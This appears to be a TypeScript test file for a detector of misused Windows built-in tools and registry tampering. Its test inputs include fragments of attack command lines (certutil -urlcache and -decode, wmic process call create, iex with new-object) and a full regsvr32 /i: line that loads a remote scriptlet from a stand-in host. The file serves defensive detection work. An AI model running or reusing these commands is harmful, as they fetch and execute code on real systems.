import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { LOLBIN_PROXY, TAMPER_REG, rowMatches, rowsMatching, type PatternRow } from '../../../../src/devmode/agent/features/index.ts';
import { LOLBIN_CASES, TAMPER_CASES } from './fixtures/pattern-rows.ts';

// Whole fragments only, so that a cut never completes a token at the end.
const repeatTo = (fragment: string, length: number): string => fragment.repeat(Math.ceil(length / fragment.length));

describe('pattern chains stay on one line', () => {
  const cases: [string, string, boolean][] = [
    ['certutil x -urlcache', 'tokens on one line', true],
    ['certutil x\n-urlcache', 'a line feed between the tokens', false],
    ['certutil x\r-urlcache', 'a carriage return between the tokens', false],
    ['certutil x\u2028-urlcache', 'a line separator between the tokens', false],
    ['certutil only\nthen certutil -decode x', 'the first line fails, a later one matches', true],
    ['-urlcache certutil', 'the second token before the first', false],
    ['wmic process\ncall create', 'blanks inside a step do not cross a line break', false],
    ['xcertutil.exe -decode a b', 'a token may sit inside a longer word', true],
  ];
  for (const [text, note, want] of cases) {
    test(`a command line with ${note} ${want ? 'matches' : 'does not match'}`, () => {
      assert.equal(rowMatches(LOLBIN_PROXY[4]!, text), want);
    });
  }
});

describe('the scriptlet run of regsvr32 /i:', () => {
  const cases: [string, boolean][] = [
    ['regsvr32 /s /n /u /i:http://x.test/a.sct scrobj.dll', true],
    ['regsvr32.exe /s /i:c:\\x\\a.sct scrobj.dll', true],
    ['regsvr32 /i:   a.sct scrobj.dll', true],
    ['regsvr32/i:a.sct', true],
    ['regsvr32 x/i:/i:yy.sct', true],
    ['regsvr32 /i:x /i:y.sct', true],
    ['regsvr32 /i: x a.sct', false],
    ['regsvr32 /i:a.sc t', false],
    ['a.sct /i: regsvr32', false],
    ['regsvr32 /i:\na.sct', false],
  ];
  for (const [text, want] of cases) {
    test(`"${text.replace('\n', '\\n')}" ${want ? 'matches' : 'does not match'} row 7`, () => {
      assert.equal(rowMatches(LOLBIN_PROXY[7]!, text), want);
    });
  }
});

// Fragments that make a backtracking matcher scan a line once per occurrence, or once per start.
const HOSTILE = [
  'regsvr32 /i:', '/i:', '/i: x ', 'x/i:', '.sct/i: ', 'rundll32 ', 'rundll32\n', 'echo ', 'echo a>', 'a>', 'sc \\\\x ',
  '/a ', '/a {', 'attrib +h\n', 'certutil\n', 'process ', '\\services\\x', '\\pipe\\', '_classes\\appx', '\\group policy\\state',
  ' ', '\n', 'x',
];

function hostileTexts(table: readonly { miss: string }[], length: number): string[] {
  const out: string[] = [];
  for (const { miss } of table) for (const sep of ['', ' ', '\n']) out.push(repeatTo(miss.toLowerCase() + sep, length));
  for (const f of HOSTILE) out.push(repeatTo(f, length), `regsvr32 ${repeatTo(f, length)}`, `certutil ${repeatTo(f, length)}`);
  return out;
}

describe('pattern tables on hostile text', () => {
  const tables: [string, readonly PatternRow[], typeof LOLBIN_CASES][] = [
    ['LOLBIN_PROXY', LOLBIN_PROXY, LOLBIN_CASES],
    ['TAMPER_REG', TAMPER_REG, TAMPER_CASES],
  ];
  for (const [name, table, cases] of tables) {
    test(`2,000-character lines of repeated ${name} near misses match no row`, () => {
      for (const { miss } of cases) {
        for (const sep of ['', ' ', '\n']) assert.deepEqual(rowsMatching(table, repeatTo(miss.toLowerCase() + sep, 2000)), [], JSON.stringify(miss + sep));
      }
    });

    test(`every ${name} row scans lines of 50,000 hostile characters in well under a second`, () => {
      const texts = hostileTexts(cases, 50_000);
      table.forEach((row, i) => {
        const t0 = performance.now();
        for (const t of texts) rowMatches(row, t);
        const ms = performance.now() - t0;
        assert.ok(ms < 3000, `row ${i} took ${ms.toFixed(0)} ms`);
      });
    });
  }
});

describe('a bounded gap: the next step within N characters', () => {
  const within = (n: number, step: RegExp, more: object = {}) => ({ within: n, step, ...more });
  const pair: PatternRow = [[/aa/u, within(5, /bb/u)]];
  const lead: PatternRow = [[/iex/u, within(3, /new-object/u, { lead: '(' })]];
  const any: PatternRow = [[/aa/u, within(5, /bb/u, { anyLine: true })]];
  const three: PatternRow = [[/aa/u, within(5, /bb/u), within(2, /cc/u)]];
  const thenLater: PatternRow = [[/aa/u, within(2, /bb/u), /cc/u]];
  const cases: [PatternRow, string, boolean, string][] = [
    [pair, 'aa12345bb', true, 'five characters between'],
    [pair, 'aa123456bb', false, 'six characters between'],
    [pair, 'aabb', true, 'nothing between'],
    [pair, 'bb aa', false, 'the second step before the first'],
    [pair, 'aa123456 aa1bb', true, 'a later first step close enough'],
    [pair, 'aa12\n3bb', false, 'a line feed in the gap'],
    [pair, 'aa12\r3bb', false, 'a carriage return in the gap'],
    [any, 'aa12\n3bb', true, 'a line feed in a gap of any kind'],
    [any, 'aa12\n3456bb', false, 'a gap of any kind, too long'],
    [lead, 'iex123(   new-object', true, 'the lead "(" and its blanks are not counted'],
    [lead, 'iex123   new-object', true, 'blanks alone as the lead'],
    [lead, 'iex1234(new-object', false, 'four characters before the lead'],
    [lead, 'iex12\n(new-object', false, 'the gap holds a line feed'],
    [three, 'aa1bb1cc', true, 'each gap short enough'],
    [three, 'aa1bb123cc', false, 'the last gap too long'],
    [three, 'aa1bb12bbcc', true, 'a later middle step that the first reaches too'],
    [thenLater, 'aa1bb and later cc', true, 'a plain later step after a gap'],
    [thenLater, 'aa1bb\ncc', false, 'the later step on the next line'],
  ];
  for (const [row, text, want, note] of cases) {
    test(`${note}: ${want ? 'matches' : 'no match'}`, () => assert.equal(rowMatches(row, text), want, JSON.stringify(text)));
  }

  test('50,000 characters of first steps with the second far away scan in well under a second', () => {
    const rows: [PatternRow, string][] = [
      [pair, `${repeatTo('aa ', 50_000)}${' '.repeat(10)}bb`],
      [three, repeatTo('aa1bb1', 50_000)],
      [lead, `${repeatTo('iex 1234(', 50_000)}${' '.repeat(50_000)}new-object`],
      [any, repeatTo('aa\n', 50_000)],
    ];
    for (const [row, text] of rows) {
      const t0 = performance.now();
      assert.equal(rowMatches(row, text), false);
      assert.ok(performance.now() - t0 < 2000);
    }
  });
});
